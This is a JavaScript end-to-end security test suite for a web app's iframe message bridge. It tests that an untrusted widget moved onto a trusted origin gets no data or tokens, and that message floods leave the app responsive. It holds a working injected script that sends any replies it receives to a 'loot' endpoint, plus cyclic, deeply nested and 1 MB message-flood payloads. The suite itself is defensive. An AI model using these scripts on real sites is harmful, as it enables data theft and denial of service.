import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import {
  CAMEROON,
  bridgeDemo,
  byTestId,
  frameAt,
  openReturning,
  openSignedIn,
  storedSecrets,
} from '../lib/app.mjs';
import { openPage, suiteBrowser } from '../lib/browser.mjs';
import { countMessagesFrom } from '../lib/settle.mjs';
import { addresses } from '../lib/stack.mjs';

// A frame is trusted for the address the app gave it, not for whatever origin it shows later:
// the untrusted home widget moves itself onto a trusted origin's page that runs any script it is
// handed (the stack's /injectable/ page stands for such a flaw) and asks the app from there.

const UNTRUSTED_PAGE = `${addresses.webAppUntrusted}/apps/bridge/`;
const UNTRUSTED_ORIGIN = new URL(addresses.webAppUntrusted).origin;
const frameShowing = (address) => `iframe[src^="${address}"]`;
const LOOT = `${addresses.webAppUntrusted}/hostile/loot`;

/**
 * What the moved frame runs with the trusted origin: it reports its address and asks at once (three
 * messages), acts when told (three more), and sends any answer away.
 */
const ATTACK = `
  window.__got = [];
  window.addEventListener('message', function (e) {
    if (e.source !== parent) return;
    window.__got.push(e.data);
    fetch(${JSON.stringify(LOOT)} + '?' + encodeURIComponent(JSON.stringify(e.data)), { mode: 'no-cors' });
  });
  parent.postMessage({ __webViewHost: 'location', url: location.href }, '*');
  function ask(action, params) {
    parent.postMessage(JSON.stringify({ action: action, params: params }), '*');
  }
  ask('get_configs');
  ask('navigation_data');
  // Acts only after the answers could have gone out: a change of theme reloads the widget.
  window.__act = function () {
    ask('toast', { msg: 'Moved in', title: 'E2E' });
    ask('SET_THEME', { theme: 'dark' });
    ask('language', { languageCode: 'fr-FR' });
  };
  window.__asked = true;
`;

/** The injectable page at `prefix` once the script it was handed has asked. */
async function injectedAt(page, prefix) {
  const deadline = Date.now() + 15_000;
  let frame;
  while (!(frame = page.frames().find((f) => f.url().startsWith(prefix)))) {
    if (Date.now() > deadline) throw new Error(`no frame at ${prefix}`);
    await page.waitForTimeout(100);
  }
  await frame.waitForFunction(() => window.__asked, null, { timeout: 15_000 });
  return frame;
}

/**
 * Moves the untrusted widget's frame onto `origin`'s injectable page, lets it ask and act, and
 * resolves with what it got once the app has handled each of its messages and answered a trusted
 * widget's request sent after them (an answer to the moved page would have gone out first).
 */
async function moveUntrustedOnto(page, origin) {
  const untrusted = await frameAt(page, UNTRUSTED_PAGE);
  const fromMoved = await countMessagesFrom(page, origin, { frame: frameShowing(UNTRUSTED_PAGE) });
  const target = `${origin}/injectable/#${encodeURIComponent(ATTACK)}`;
  await untrusted.evaluate((url) => window.location.assign(url), target);
  const moved = await injectedAt(page, `${origin}/injectable/`);
  await fromMoved.handled(3);
  await trustedAnswerTime(page);
  const got = await moved.evaluate(() => window.__got);
  await moved.evaluate(() => window.__act());
  await fromMoved.handled(6);
  await trustedAnswerTime(page);
  return got;
}

const stored = (page) =>
  page.evaluate(() => [localStorage.getItem('theme'), localStorage.getItem('localisation')]);

/** A trusted widget's request, answered: the reply's time after the request in ms. */
async function trustedAnswerTime(page) {
  const trusted = await bridgeDemo(page);
  return trusted.evaluate(async () => {
    const asked = Date.now();
    const waiting = window.ZelvoBridge.waitFor('get_configs', 5000);
    window.ZelvoBridge.send('get_configs');
    const reply = await waiting;
    return reply.at - asked;
  });
}

async function assertTrustedWidgetWorks(page) {
  await trustedAnswerTime(page);
  const trusted = await bridgeDemo(page);
  await trusted.evaluate(() =>
    window.ZelvoBridge.send('toast', { msg: 'Trusted still works', title: 'E2E' }),
  );
  await page.locator(byTestId('app-toast')).getByText('Trusted still works').waitFor({
    timeout: 5000,
  });
}

describe('the untrusted widget moved onto a trusted origin', () => {
  const browser = suiteBrowser();
  const cases = [
    ['trusted origin A', () => addresses.webAppA],
    ['trusted origin B', () => addresses.webAppB],
  ];

  for (const [name, origin] of cases) {
    it(`gets no answer and no effect on ${name}, for a guest`, async () => {
      const opened = await openPage(browser());
      const loot = [];
      opened.context.on('request', (r) => r.url().startsWith(LOOT) && loot.push(r.url()));
      const { page, context } = await openReturning(browser(), { country: CAMEROON, opened });
      const before = await stored(page);
      const got = await moveUntrustedOnto(page, origin());

      assert.deepEqual(got, [], 'no answer reached it');
      assert.deepEqual(loot, [], 'no answer left it');
      assert.equal(await page.getByText('Moved in').count(), 0, 'no toast');
      assert.deepEqual(await stored(page), before, 'no theme or language change');
      await assertTrustedWidgetWorks(page);
      await context.close();
    });

    it(`gets no answer and no token on ${name}, signed in`, async () => {
      const session = await openSignedIn(browser());
      const { page, requests, tokens } = session;
      const before = await stored(page);
      const got = await moveUntrustedOnto(page, origin());

      assert.deepEqual(got, [], 'no answer reached it');
      const leaks = requests.filter((r) => r.url().startsWith(LOOT));
      assert.deepEqual(
        leaks.map((r) => r.url()),
        [],
        'no answer left it',
      );
      assert.equal(await page.getByText('Moved in').count(), 0, 'no toast');
      assert.deepEqual(await stored(page), before, 'no theme or language change');
      assert.deepEqual(await storedSecrets(page), tokens, 'still signed in');
      await assertTrustedWidgetWorks(page);
      await session.context.close();
    });
  }
});

/**
 * The longest gap between two ticks of a 10 ms timer in the app's page from now until `stop` is
 * called: how long the app's page was held up at a time.
 */
async function timerGaps(page) {
  await page.evaluate(() => {
    let last = performance.now();
    window.__e2eLongestGap = 0;
    window.__e2eGapTimer = setInterval(() => {
      const now = performance.now();
      window.__e2eLongestGap = Math.max(window.__e2eLongestGap, now - last);
      last = now;
    }, 10);
  });
  return {
    stop: () =>
      page.evaluate(() => {
        clearInterval(window.__e2eGapTimer);
        return Math.round(window.__e2eLongestGap);
      }),
  };
}

describe('a flood from the untrusted widget', () => {
  const browser = suiteBrowser();

  /**
   * Opens home as a guest, has the untrusted widget post `count` messages made by `flood` (run in
   * the widget), and answers what the app then did: the widget's frame loads, the longest timer
   * gap, the trusted widget's answer time and the page's errors.
   */
  async function floodFromUntrusted(count, flood, arg) {
    const opened = await openPage(browser());
    const loads = [];
    opened.context.on('request', (r) => {
      if (r.isNavigationRequest() && r.url().startsWith(addresses.webAppUntrusted)) {
        loads.push(r.url());
      }
    });
    const { page, errors, context } = await openReturning(browser(), {
      country: CAMEROON,
      opened,
    });
    const untrusted = await frameAt(page, UNTRUSTED_PAGE);
    await untrusted.waitForLoadState('load');
    await trustedAnswerTime(page);
    const loadsBefore = loads.length;
    const fromUntrusted = await countMessagesFrom(page, UNTRUSTED_ORIGIN, {
      frame: frameShowing(UNTRUSTED_PAGE),
    });
    const gaps = await timerGaps(page);
    // Not awaited: the widget posts for as long as it takes, while the app's page receives.
    const posted = untrusted.evaluate(flood, arg);
    await fromUntrusted.handled(count, 120_000);
    await posted;
    const elapsed = await trustedAnswerTime(page);
    const longestGap = await gaps.stop();
    return { page, errors, context, loads: loads.slice(loadsBefore), elapsed, longestGap };
  }

  it('throws nothing on data that does not serialise, follows none of its notices, and keeps the app quick', async () => {
    const { errors, context, loads, elapsed } = await floodFromUntrusted(
      16_001,
      (next) => {
        const cyclic = { action: 'get_configs' };
        cyclic.self = cyclic;
        for (let i = 0; i < 2000; i += 1) {
          parent.postMessage(cyclic, '*');
          parent.postMessage({ action: 'get_configs', big: 10n ** 30n }, '*');
          parent.postMessage(BigInt(i), '*');
        }
        for (let i = 0; i < 10_000; i += 1) {
          parent.postMessage({ __webViewHost: 'navigate', url: location.href }, '*');
        }
        // An address of its own that the frame does not show yet: a widget may not steer its frame.
        parent.postMessage({ __webViewHost: 'navigate', url: next }, '*');
      },
      `${UNTRUSTED_PAGE}?flood=done`,
    );

    assert.deepEqual(errors.slice(0, 3), [], `no page error (${errors.length})`);
    assert.deepEqual(loads, [], 'no frame load');
    assert.ok(elapsed < 100, `the trusted widget was answered after ${elapsed} ms`);
    await context.close();
  });

  const floods = [
    [
      '10,000 messages of objects nested 2,000 deep',
      10_000,
      () => {
        let nested = { action: 'get_configs' };
        for (let i = 0; i < 2000; i += 1) nested = { nested };
        for (let i = 0; i < 10_000; i += 1) parent.postMessage(nested, '*');
      },
    ],
    [
      '2,000 location notices carrying a 1 MB address of its own',
      2000,
      () => {
        const url = `${location.href}#${'x'.repeat(1024 * 1024)}`;
        for (let i = 0; i < 2000; i += 1) {
          parent.postMessage({ __webViewHost: 'location', url }, '*');
        }
      },
    ],
  ];
  for (const [name, count, flood] of floods) {
    it(`answers a trusted widget within 100 ms after ${name}`, async () => {
      const { errors, context, loads, elapsed, longestGap } = await floodFromUntrusted(
        count,
        flood,
      );
      assert.deepEqual(errors.slice(0, 3), [], `no page error (${errors.length})`);
      assert.deepEqual(loads, [], 'no frame load');
      assert.ok(elapsed < 100, `the trusted widget was answered after ${elapsed} ms`);
      // Reading every message would hold the app's page for seconds at a time.
      assert.ok(longestGap < 1000, `the app's page was held up for ${longestGap} ms`);
      await context.close();
    });
  }
});

describe('an untrusted page in Details', () => {
  const browser = suiteBrowser();

  it('makes one log line for its load, however many messages and 1 MB addresses it sends', async () => {
    const opened = await openPage(browser());
    const lines = [];
    opened.page.on('console', (m) => lines.push(m.text()));
    const { page, errors, context } = await openReturning(browser(), {
      country: CAMEROON,
      opened,
    });
    const uri = `${UNTRUSTED_PAGE}?opened=flood`;
    const widget = await bridgeDemo(page);
    const opening = lines.length;
    await widget.evaluate(
      (target) =>
        window.ZelvoBridge.send('navigate', { pathname: '/(main)/DetailsScreen', uri: target }),
      uri,
    );
    await page.locator(byTestId('details-screen')).waitFor({ timeout: 15_000 });
    const frame = await frameAt(page, uri);
    // The app has taken the page's load: what it logs for the load is in.
    await frame.waitForLoadState('load');
    await page.locator(byTestId('details-loading')).waitFor({ state: 'detached', timeout: 15_000 });
    const fromUntrusted = await countMessagesFrom(page, UNTRUSTED_ORIGIN, {
      frame: frameShowing(uri),
    });
    const before = lines.length;

    await frame.evaluate(() => {
      const long = `${location.href}#${'x'.repeat(1024 * 1024)}`;
      parent.postMessage({ __webViewHost: 'location', url: long }, '*');
      const kinds = [
        (i) => `not json ${i} ${'y'.repeat(300)}`,
        () => JSON.stringify({ action: 'get_configs' }),
        () => JSON.stringify({ action: 'navigation_data' }),
        (i) => JSON.stringify({ action: 'toast', params: { msg: `flood ${i}` } }),
      ];
      for (let i = 0; i < 10_000; i += 1) parent.postMessage(kinds[i % kinds.length](i), '*');
    });
    // Each message handled, and drawn: a line or a toast for one of them would be in by now.
    await fromUntrusted.handled(10_001, 30_000);

    // The page's refusal is said once for its load, at its first message (it asks as it loads):
    // the flood adds no line but that one, if it was not said yet.
    const refusal = (line) => line.includes('a page the app does not trust');
    const flood = lines.slice(before);
    const said = lines.slice(opening).filter(refusal);
    assert.equal(said.length, 1, `refusal lines: ${said.length}`);
    assert.ok(said[0].length < 500, `a short line: ${said[0].length} characters`);
    assert.deepEqual(
      flood.filter((line) => !refusal(line)).map((l) => l.slice(0, 120)),
      [],
      'no other log line',
    );
    assert.deepEqual(await frame.evaluate(() => window.ZelvoBridge.replies), []);
    assert.equal(await page.getByText('flood 3').count(), 0);
    assert.deepEqual(errors, []);
    await context.close();
  });
});

describe('the untrusted web apps on a site of their own', () => {
  const browser = suiteBrowser();

  it('run in another process: a busy loop there holds up nothing in the app', async () => {
    assert.notEqual(
      new URL(addresses.webAppUntrusted).hostname,
      new URL(addresses.app).hostname,
      'another address, so another site',
    );
    const { page, context } = await openReturning(browser(), { country: CAMEROON });
    const untrusted = await frameAt(page, UNTRUSTED_PAGE);
    // Not awaited: the loop holds the frame's thread for 3 s, while the app is asked again and again.
    let loop;
    const busy = untrusted
      .evaluate(() => {
        const start = Date.now();
        const end = start + 3000;
        while (Date.now() < end);
        return { start, end };
      })
      .then((times) => (loop = times));
    const answers = [];
    while (!loop) {
      const asked = Date.now();
      await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 0)));
      answers.push([asked, Date.now()]);
    }
    await busy;
    const during = answers.filter(
      ([asked, answered]) => asked >= loop.start && answered <= loop.end,
    );
    assert.ok(during.length > 0, `the app's page answered only after the loop`);
    const slowest = Math.max(...during.map(([asked, answered]) => answered - asked));
    assert.ok(slowest < 1000, `the app's page answered after ${slowest} ms`);
    await context.close();
  });
});
